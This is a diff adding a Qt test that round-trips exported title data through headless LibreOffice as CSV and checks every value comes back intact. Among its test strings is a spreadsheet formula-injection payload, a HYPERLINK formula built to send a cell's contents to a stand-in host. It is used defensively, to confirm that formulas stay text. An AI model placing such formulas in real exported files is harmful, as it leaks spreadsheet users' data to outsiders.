@@ -3,6 +3,7 @@
 #include <QElapsedTimer>
 #include <QFile>
 #include <QProcess>
+#include <QStandardPaths>
 #include <QTemporaryDir>
 #include <QTest>
 
@@ -64,6 +65,8 @@ private slots:
     void anImportReadsOnlyARegularFileOfAtMost200MB_data();
     void anImportReadsOnlyARegularFileOfAtMost200MB();
     void anImportOfManyMegabytesTakesLittleMemory();
+    void aSpreadsheetsRoundTripGivesBackEveryValue_data();
+    void aSpreadsheetsRoundTripGivesBackEveryValue();
 };
 
 void TestBatchCommands::exportAndImportCarryALibraryOver()
@@ -241,6 +244,54 @@ void TestBatchCommands::anImportOfManyMegabytesTakesLittleMemory()
     QCOMPARE(getrusage(RUSAGE_CHILDREN, &used), 0);
     // The largest of the programs this test ran, in kB; the program alone takes about 30 MB.
     QVERIFY2(used.ru_maxrss < 80 * 1024, qPrintable(QString::number(used.ru_maxrss)));
+}
+
+void TestBatchCommands::aSpreadsheetsRoundTripGivesBackEveryValue_data()
+{
+    QTest::addColumn<QString>("separator"); // the number LibreOffice's filter takes
+    QTest::newRow("saved with commas") << "44";
+    QTest::newRow("saved with semicolons, as under many locales") << "59";
+}
+
+void TestBatchCommands::aSpreadsheetsRoundTripGivesBackEveryValue()
+{
+    QFETCH(QString, separator);
+    const QString office = QStandardPaths::findExecutable(QStringLiteral("libreoffice"));
+    if (office.isEmpty())
+        QSKIP("LibreOffice is not installed (Debian: libreoffice-calc-nogui).");
+    QTemporaryDir folder;
+    test::TestDatabase source;
+    source.execute(QStringLiteral("UPDATE Lab SET L5 = 'Author'"));
+    source.addCategory(QStringLiteral("Books"));
+    // A formula that would send a cell away, and texts that begin as formulas do.
+    const QStringList texts{QStringLiteral("=HYPERLINK(\"http://x/\"&B3;\"x\")"), QStringLiteral("=1+2"), QStringLiteral("@SUM(1)"),
+                            QStringLiteral("-5 Zoë"), QStringLiteral("'=quoted"), QStringLiteral("Émile; \"Zola\", 2nd")};
+    for (const QString &text : texts)
+        source.addTitle(text, QStringLiteral("Books"), {{QStringLiteral("T1"), text}});
+    const QString titles = folder.filePath(QStringLiteral("titles.csv"));
+    QCOMPARE(runProgram({QStringLiteral("--database"), source.path(), QStringLiteral("--export-titles"), titles}).status, 0);
+
+    // Opened as UTF-8 and saved again as a spreadsheet user would.
+    QProcess convert;
+    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
+    environment.insert(QStringLiteral("HOME"), folder.filePath(QStringLiteral("home")));
+    convert.setProcessEnvironment(environment);
+    const QString saved = folder.filePath(QStringLiteral("saved"));
+    convert.start(office, {QStringLiteral("--headless"), QStringLiteral("--infilter=CSV:44,34,76,1"), QStringLiteral("--convert-to"),
+                           QStringLiteral("csv:Text - txt - csv (StarCalc):%1,34,76,1").arg(separator), QStringLiteral("--outdir"), saved, titles});
+    QVERIFY(convert.waitForFinished(120000));
+    const QString back = QDir(saved).filePath(QStringLiteral("titles.csv"));
+    QVERIFY2(QFile::exists(back), convert.readAllStandardError().constData());
+    // The formulas stayed texts: the spreadsheet did not run them.
+    QVERIFY2(contentsOf(back).contains("HYPERLINK") && contentsOf(back).contains("=1+2"), contentsOf(back).constData());
+
+    test::TestDatabase target;
+    target.execute(QStringLiteral("UPDATE Lab SET L5 = 'Author'"));
+    const Outcome imported = runProgram({QStringLiteral("--database"), target.path(), QStringLiteral("--import-titles"), back,
+                                         QStringLiteral("--create-categories")});
+    QVERIFY2(imported.status == 0, qPrintable(imported.err));
+    const QString query = QStringLiteral("SELECT CatDesc, TitleName, T1, Status FROM Tit ORDER BY TitleName");
+    QCOMPARE(target.rows(query), source.rows(query));
 }
 
 QTEST_GUILESS_MAIN(TestBatchCommands)
